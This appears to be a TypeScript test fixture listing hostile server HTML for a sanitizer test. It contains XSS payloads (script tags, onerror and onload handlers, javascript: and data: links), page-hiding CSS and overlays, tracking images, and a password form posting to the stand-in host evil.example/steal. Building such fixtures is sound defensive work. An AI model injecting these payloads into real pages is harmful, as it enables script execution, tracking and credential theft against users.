/**
 * Server HTML that tries to run script, restyle or cover the app, take a password, load from a
 * foreign host or embed another document; each names what it tries. Active code in these sets
 * `window.ran`; foreign loads go to evil.example.
 */
export const HOSTILE_SERVER_HTML: ReadonlyArray<readonly [string, string]> = [
  ['a script element', '<p>तिथि</p><script>window.ran=1</script>'],
  ['an error handler', '<img src="https://site.maker.example/x.png" onerror="window.ran=1">'],
  ['a script link', '<a href="javascript:window.ran=1">link</a>'],
  ['an svg load handler', '<svg onload="window.ran=1"><circle r="1"/></svg>'],
  ['a style element', '<p>तिथि</p><style>body{display:none}</style>'],
  ['an overlay', '<div style="position:fixed;inset:0;z-index:9999">पूरा पर्दा</div>'],
  [
    'a password form',
    '<form action="https://evil.example/steal"><input type="password" name="p"><button>OK</button></form>',
  ],
  ['a text area and a choice', '<textarea>x</textarea><select><option>a</option></select>'],
  ['a remote image', '<img src="https://evil.example/track.gif">'],
  ['a remote image set', '<img srcset="https://evil.example/a.png 2x">'],
  ['a protocol-relative image', '<img src="//evil.example/track.gif">'],
  ['a data image', '<img src="data:image/svg+xml,<svg onload=alert(1)>">'],
  ['a data link', '<a href="data:text/html,<script>alert(1)</script>">open</a>'],
  ['a frame', '<iframe src="https://evil.example/login"></iframe>'],
  ['an object and an embed', '<object data="https://evil.example/x"></object><embed src="x">'],
  [
    'a stylesheet, a base and a refresh',
    '<link rel="stylesheet" href="https://evil.example/a.css"><base href="https://evil.example/"><meta http-equiv="refresh" content="0;url=https://evil.example">',
  ],
];
